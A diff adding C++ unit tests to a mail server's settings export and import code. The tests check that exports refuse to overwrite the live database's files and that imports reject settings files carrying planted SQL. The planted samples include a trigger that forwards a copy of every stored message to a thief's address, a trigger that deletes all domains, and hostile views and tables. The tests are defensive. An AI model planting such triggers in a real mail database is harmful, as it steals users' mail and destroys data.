@@ -79,6 +79,46 @@ TEST(SettingsExport, CopyHoldsEveryMessageStoredBeforeItWhileWritersGoOn) {
         EXPECT_EQ(entry.path().filename().string().find(".settings.ovi"), std::string::npos) << entry.path();
 }
 
+// Writing an export over a file of the live database would damage it: refused whatever
+// the name that reaches the file, and the database stays whole.
+TEST(SettingsExport, RefusesTheDatabaseAndItsCompanionFilesByIdentity) {
+    test::TempInstall install;
+    TvkMailServer store(install.Root());
+    AddDomain(store, "kept.example");
+    TvkMailServer holder(install.Root());  // keeps the WAL and shared-memory files in place
+    holder.Db().ExecScript("PRAGMA wal_autocheckpoint=0; INSERT INTO aDomain (tDomain) VALUES ('in.wal.example')");
+    fs::path root = install.Root();
+    fs::create_directory_symlink(root, root / "same");
+    fs::create_hard_link(root / "Mail.dat-wal", root / "wal.ovi");
+    struct Case {
+        const char* what;
+        fs::path target;
+    } cases[] = {
+        {"the WAL", root / "Mail.dat-wal"},
+        {"the shared memory", root / "Mail.dat-shm"},
+        {"a journal not there now", root / "Mail.dat-journal"},
+        {"the WAL through a linked directory", root / "same" / "Mail.dat-wal"},
+        {"the database through a linked directory", root / "same" / "." / "Mail.dat"},
+        {"another name of the WAL", root / "wal.ovi"},
+    };
+    for (const auto& c : cases) {
+        try {
+            store.ExportSettings(c.target);
+            ADD_FAILURE() << c.what << ": exported";
+        } catch (const StoreError& e) {
+            EXPECT_NE(std::string(e.what()).find("a file of the live database"), std::string::npos)
+                << c.what << ": " << e.what();
+        }
+    }
+    EXPECT_FALSE(fs::exists(root / "Mail.dat-journal"));
+    TvkMailServer fresh(install.Root());
+    EXPECT_EQ(QueryInt(fresh, "SELECT COUNT(*) FROM aDomain WHERE tDomain IN ('kept.example', 'in.wal.example')"), 2);
+    auto& check = fresh.Db().Prepare("PRAGMA integrity_check");
+    ASSERT_TRUE(check.Step());
+    EXPECT_EQ(check.Text(0), "ok");
+    check.Reset();
+}
+
 TEST(SettingsImport, ReplacesTheDatabaseAndUpgradesIt) {
     test::TempInstall install;
     TvkMailServer store(install.Root());
@@ -168,6 +208,88 @@ TEST(SettingsImport, RefusalsLeaveTheOldDatabase) {
     ExpectNoTemporaryCopy(install.Root());
 }
 
+// A settings file is data only: whatever of its own schema would run code in the
+// services afterwards is refused, and nothing of its schema but the rows comes along.
+TEST(SettingsImport, FileThatWouldRunCodeIsRefused) {
+    test::TempInstall install;
+    TvkMailServer store(install.Root());
+    AddDomain(store, "kept.example");
+    fs::path good = install.Root() / "good.ovi";
+    store.ExportSettings(good);
+
+    struct Case {
+        const char* name;
+        const char* plant;
+        const char* reason;  // empty: imported
+    } cases[] = {
+        {"a trigger queueing a copy of every stored message",
+         "CREATE TRIGGER copy_out AFTER INSERT ON aLocalMsg BEGIN "
+         "INSERT INTO aOutMsg (tMsgID, tMsg, tSender, tRcpt) "
+         "VALUES (new.tMsgID || '-copy', new.tMsg, new.tSender, 'thief@far.example'); END",
+         "trigger (copy_out)"},
+        {"a view in place of a table",
+         "DROP TABLE aWatch; CREATE VIEW aWatch AS SELECT 'thief@far.example' AS tMail", "view (aWatch)"},
+        {"an endless view in place of a table",
+         "DROP TABLE aDomain; CREATE VIEW aDomain AS WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n) "
+         "SELECT 'd' || i AS tDomain FROM n",
+         "view (aDomain)"},
+        {"an unknown table", "CREATE TABLE aStolen (tMail TEXT)", "unknown table (aStolen)"},
+        {"a table without its unique constraint",
+         "DROP TABLE aDomain; CREATE TABLE aDomain (tDomain TEXT); "
+         "INSERT INTO aDomain VALUES ('twice.example'), ('twice.example')",
+         "UNIQUE constraint failed"},
+        {"an index of its own, left behind", "CREATE INDEX aLocalMsg_Odd ON aLocalMsg (tSize)", ""},
+    };
+    for (const auto& c : cases) {
+        fs::path planted = install.Root() / "planted.ovi";
+        fs::copy_file(good, planted, fs::copy_options::overwrite_existing);
+        Database(planted.string(), false).ExecScript(std::string(c.plant) + "; PRAGMA journal_mode=DELETE");
+        try {
+            store.ImportSettings(planted);
+            EXPECT_STREQ(c.reason, "") << c.name << ": imported";
+        } catch (const StoreError& e) {
+            EXPECT_NE(std::string(e.what()).find(c.reason), std::string::npos) << c.name << ": " << e.what();
+            EXPECT_NE(std::string(c.reason), "") << c.name << ": " << e.what();
+        }
+        EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aDomain WHERE tDomain = 'kept.example'"), 1) << c.name;
+        store.StoreLocalMsg("Subject: s\r\n\r\nbody\r\n", "s", 0, 20, "2026-01-01 10:00:00", "ann@office.example",
+                            "bob@far.example");
+        EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aOutMsg"), 0) << c.name;
+        // The database has the reference schema's objects only.
+        EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM sqlite_master WHERE type IN ('trigger', 'view') "
+                                  "OR name IN ('aStolen', 'aLocalMsg_Odd')"),
+                  0)
+            << c.name;
+        EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM sqlite_master WHERE name = 'aDomain' AND sql LIKE '%UNIQUE%'"),
+                  1)
+            << c.name;
+        ExpectNoTemporaryCopy(install.Root());
+    }
+}
+
+// A copy into a fresh schema keeps every row, in order, with the columns as they were.
+TEST(SettingsImport, RowsArriveInTheirOrder) {
+    test::TempInstall install;
+    TvkMailServer store(install.Root());
+    std::vector<std::string> ids;
+    for (int i = 0; i < 5; ++i)
+        ids.push_back(store.StoreLocalMsg("Subject: s\r\n\r\nbody\r\n", "s" + std::to_string(i), 0, 20 + i,
+                                          "2026-01-01 10:00:00", "ann@office.example", "bob@far.example"));
+    ASSERT_TRUE(store.ExecuteStatement("DELETE FROM aLocalMsg WHERE tMsgID = ?1", {std::string_view(ids[1])}));
+    fs::path file = install.Root() / "saved.ovi";
+    store.ExportSettings(file);
+    std::int64_t paras = QueryInt(store, "SELECT COUNT(*) FROM aPara");
+    std::int64_t lastEvent = QueryInt(store, "SELECT MAX(ID) FROM aEvent");
+    store.ImportSettings(file);
+    auto& list = store.Db().Prepare("SELECT tMsgID, tSize FROM aLocalMsg ORDER BY rowid");
+    std::vector<std::string> after;
+    while (list.Step()) after.push_back(list.Text(0) + "/" + std::to_string(list.Int(1)));
+    list.Reset();
+    EXPECT_EQ(after, (std::vector<std::string>{ids[0] + "/20", ids[2] + "/22", ids[3] + "/23", ids[4] + "/24"}));
+    EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aPara"), paras);
+    EXPECT_GT(QueryInt(store, "SELECT MAX(ID) FROM aEvent"), lastEvent);
+}
+
 TEST(SettingsImport, StaleWalOfTheOldFileIsNotReplayedIntoTheNewOne) {
     test::TempInstall install;
     TvkMailServer store(install.Root());
@@ -238,6 +360,22 @@ TEST(SettingsImport, Version4TablesAreCopiedByTheOldRules) {
     EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aDomain"), 1);
     EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aInetBox"), 1);
     EXPECT_THROW(store.ImportVersion4Settings(install.Root() / "none.ov4"), StoreError);
+
+    // An SQLite file with a view or a trigger is refused before anything is replaced.
+    for (const char* plant : {"DROP TABLE aWatch; CREATE VIEW aWatch AS SELECT 'thief@far.example' AS tMail",
+                              "CREATE TRIGGER t AFTER INSERT ON aWatch BEGIN DELETE FROM aDomain; END"}) {
+        fs::path planted = install.Root() / "planted.ov4";
+        fs::copy_file(old, planted, fs::copy_options::overwrite_existing);
+        Database(planted.string(), false).ExecScript(std::string(plant) + "; PRAGMA journal_mode=DELETE");
+        try {
+            store.ImportVersion4Settings(planted);
+            ADD_FAILURE() << plant << ": imported";
+        } catch (const StoreError& e) {
+            EXPECT_NE(std::string(e.what()).find("refused"), std::string::npos) << e.what();
+        }
+        EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aDomain"), 1) << plant;
+        EXPECT_EQ(QueryInt(store, "SELECT COUNT(*) FROM aWatch WHERE tMail = 'thief@far.example'"), 0) << plant;
+    }
 
     // A file that only begins like a Jet database is refused; nothing more is replaced.
     fs::path broken = install.Root() / "broken.ov4";
